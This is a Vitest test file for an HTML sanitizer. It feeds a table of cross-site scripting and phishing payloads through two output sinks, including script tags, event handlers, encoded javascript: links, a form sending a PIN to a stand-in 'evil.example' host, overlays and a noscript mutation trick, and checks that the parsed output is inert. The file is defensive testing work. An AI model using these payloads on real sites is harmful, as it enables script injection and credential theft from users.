/*
 * Runs each payload through sanitizeServerHtml once per sink, parses the returned string again and
 * checks the resulting DOM, not the text. Checks apply in order: expectInert for both sinks,
 * expectInPlace for the inline sink only, then the payload's own check for that sink. The second
 * parse matters because a page parses the string anew, and markup can take on another meaning
 * then. A last test covers the other side: what the document sink has to leave alone.
 */
import { describe, expect, it } from 'vitest';
import { type ServerHtmlSink, sanitizeServerHtml } from './serverHtml';

/** What a cleaned text becomes once a page parses it. */
function parsed(html: string, sink: ServerHtmlSink): Document {
  // Inline output is a fragment, so it is wrapped in a body as it would sit in the app's page;
  // document output already brings its own html, head and body.
  return new DOMParser().parseFromString(sink === 'document' ? html : `<body>${html}</body>`, 'text/html');
}

const elements = (doc: Document) => [...doc.querySelectorAll('*')];
/**
 * The parsed page's own html, head and body elements count too, so a handler left on the body is
 * caught.
 */
const attributes = (doc: Document) => elements(doc).flatMap((element) => [...element.attributes]);
/** An address as a browser reads it: tabs, new lines and controls inside the scheme do not count. */
const scheme = (value: string) =>
  [...value]
    .filter((char) => char.charCodeAt(0) > 0x20)
    .join('')
    .toLowerCase();

/** Nothing of the server's text may run or take the page elsewhere, in either sink. */
function expectInert(doc: Document): void {
  // These are banned in both sinks; style is not in the list because the document sink keeps it.
  expect(doc.querySelectorAll('script, iframe, object, embed, base, meta[http-equiv]')).toHaveLength(0);
  for (const attribute of attributes(doc)) {
    expect(attribute.name).not.toMatch(/^on/i);
    // Each attribute is tested, not just href, so xlink:href is covered. In the encoded payload
    // the parser yields "jav", a tab and "ascript:"; scheme() drops the tab, so the pattern would
    // match if that link had kept its address.
    expect(scheme(attribute.value)).not.toMatch(/^(?:javascript|vbscript):|^data:text\/html/);
  }
}

/** In the app's own page, also: no controls, no style sheets, nothing lifted over the app. */
function expectInPlace(doc: Document): void {
  expect(doc.querySelectorAll('form, input, button, select, textarea, style, link')).toHaveLength(0);
  for (const element of elements(doc)) {
    // The pattern matches anywhere in the style, so it also trips on longer names such as
    // background-position.
    expect(element.getAttribute('style') ?? '').not.toMatch(/position|z-index|inset|url\(/i);
  }
  // Only links that still have an href are held to this; a javascript: link must lose its address
  // but keep its text.
  for (const link of doc.querySelectorAll('a[href]')) {
    expect([link.getAttribute('target'), link.getAttribute('rel')]).toEqual([
      '_blank',
      'noopener noreferrer',
    ]);
  }
}

type Check = (doc: Document) => void;
const text =
  (wanted: string): Check =>
  (doc) =>
    expect(doc.body.textContent).toContain(wanted);
const count =
  (selector: string, wanted: number): Check =>
  (doc) =>
    expect(doc.querySelectorAll(selector)).toHaveLength(wanted);
/**
 * A missing element or attribute reads as an empty string, which none of the table's patterns
 * match, so losing the element fails the check too.
 */
const style =
  (selector: string, matcher: RegExp): Check =>
  (doc) =>
    expect(doc.querySelector(selector)?.getAttribute('style') ?? '').toMatch(matcher);
/**
 * For payloads where the shared rules say enough; what remains of the markup is left open.
 */
const none: Check = () => {};

// Kind, payload, and what each sink keeps of it beyond the rules above.
const PAYLOADS: Array<[string, string, { inline: Check; document: Check }]> = [
  ['a script element', '<p>Hi</p><script>alert(1)</script>', { inline: text('Hi'), document: text('Hi') }],
  [
    'a script in the head',
    '<html><head><script src="https://evil.example/x.js"></script></head><body><p>Hi</p></body></html>',
    { inline: text('Hi'), document: text('Hi') },
  ],
  ['a handler on a picture', '<img src="x" onerror="alert(1)">', { inline: none, document: none }],
  [
    'handlers on a plain element',
    '<div onclick="alert(1)" onmouseover=alert(2)>Tap</div>',
    { inline: text('Tap'), document: text('Tap') },
  ],
  [
    'a handler on the body',
    '<body onload="alert(1)"><p>Hi</p></body>',
    { inline: text('Hi'), document: text('Hi') },
  ],
  [
    'a script inside SVG',
    '<svg><script>alert(1)</script><circle r="4"/></svg>',
    // The app's page takes no SVG at all; the frame keeps the drawing.
    { inline: count('svg', 0), document: count('circle', 1) },
  ],
  [
    'an SVG handler',
    '<svg onload="alert(1)"><rect width="4" height="4"/></svg>',
    { inline: none, document: none },
  ],
  [
    'an SVG link to javascript:',
    '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
    { inline: none, document: none },
  ],
  [
    'a javascript: link',
    '<a href="javascript:alert(1)">Win</a>',
    { inline: text('Win'), document: text('Win') },
  ],
  [
    'an encoded javascript: link',
    '<a href="jav&#x09;ascript&colon;alert(1)">Win</a>',
    { inline: text('Win'), document: text('Win') },
  ],
  [
    'a data: page link',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Open</a>',
    { inline: text('Open'), document: text('Open') },
  ],
  [
    'a data: SVG picture',
    '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">',
    { inline: count('img', 0), document: none },
  ],
  [
    'a form that sends a PIN away',
    '<form action="https://evil.example/steal"><input name="pin" type="password"><button>Send</button></form>',
    { inline: none, document: none },
  ],
  [
    'a lone password field',
    '<p>Enter your PIN</p><input type="password" name="pin">',
    { inline: text('Enter your PIN'), document: none },
  ],
  [
    'a full-screen overlay',
    '<div id="o" style="position:fixed;inset:0;z-index:2147483647;color:blue">Enter your PIN</div>',
    {
      // Of the four declarations only color may remain. The pattern is anchored at both ends, so
      // position, inset or z-index left beside it would fail, and the text itself must still be
      // there.
      inline: (doc) => {
        text('Enter your PIN')(doc);
        style('#o', /^color: blue;?$/)(doc);
      },
      document: style('#o', /position:\s*fixed/),
    },
  ],
  [
    'an overlay by offsets',
    '<div id="o" style="POSITION: absolute; top: 0; left: 0; inset-inline-start: 0; Z-INDEX: 10 !important">Fake</div>',
    { inline: style('#o', /^top: 0px; left: 0px;?$/), document: style('#o', /absolute/i) },
  ],
  [
    'a style sheet',
    '<style>body{display:none}</style><p>Hi</p>',
    { inline: text('Hi'), document: count('style', 1) },
  ],
  [
    'an outside style sheet',
    '<link rel="stylesheet" href="https://evil.example/x.css"><p>Hi</p>',
    { inline: text('Hi'), document: text('Hi') },
  ],
  [
    'a refresh to another page',
    '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>Hi</p>',
    { inline: text('Hi'), document: text('Hi') },
  ],
  [
    'a base address',
    '<base href="https://evil.example/"><a href="/x">x</a>',
    { inline: count('a', 1), document: count('a', 1) },
  ],
  [
    'a frame and plug-ins',
    '<iframe src="https://evil.example"></iframe><object data="x.swf"></object><embed src="x.swf"><p>Hi</p>',
    { inline: text('Hi'), document: text('Hi') },
  ],
  [
    'an outside link',
    '<a href="https://example.com/help" target="_self">Help</a>',
    {
      inline: count('a[href="https://example.com/help"]', 1),
      document: count('a[href="https://example.com/help"]', 1),
    },
  ],
  [
    'a style that loads a picture',
    '<p id="p" style="background:url(https://tracker.example/p.gif)">x</p>',
    { inline: count('#p[style]', 0), document: none },
  ],
  [
    'markup that changes meaning once parsed again',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
    { inline: none, document: none },
  ],
];

describe.each<ServerHtmlSink>(['inline', 'document'])('the %s sink', (sink) => {
  // The title takes the first tuple entry. Each payload yields one test per sink, so a new row
  // needs both an inline and a document check.
  it.each(PAYLOADS)('cleans %s', (_kind, payload, keeps) => {
    const doc = parsed(sanitizeServerHtml(payload, sink), sink);
    expectInert(doc);
    if (sink === 'inline') expectInPlace(doc);
    keeps[sink](doc);
  });
});

it('keeps a whole document’s head, style sheets and layout for the frame', () => {
  const doc = parsed(
    sanitizeServerHtml(
      '<html><head><title>Report</title><style>td{padding:4px}</style></head><body><table style="position:relative"><tr><td>5</td></tr></table></body></html>',
      'document',
    ),
    'document',
  );
  expect(doc.head.querySelector('style')?.textContent).toBe('td{padding:4px}');
  // No space after the colon: the afterSanitizeAttributes hook sits on the inline instance alone,
  // so the document sink returns this style as written. The inline sink would have removed
  // position.
  expect(doc.querySelector('table')?.getAttribute('style')).toBe('position:relative');
  expect(doc.querySelector('td')?.textContent).toBe('5');
});
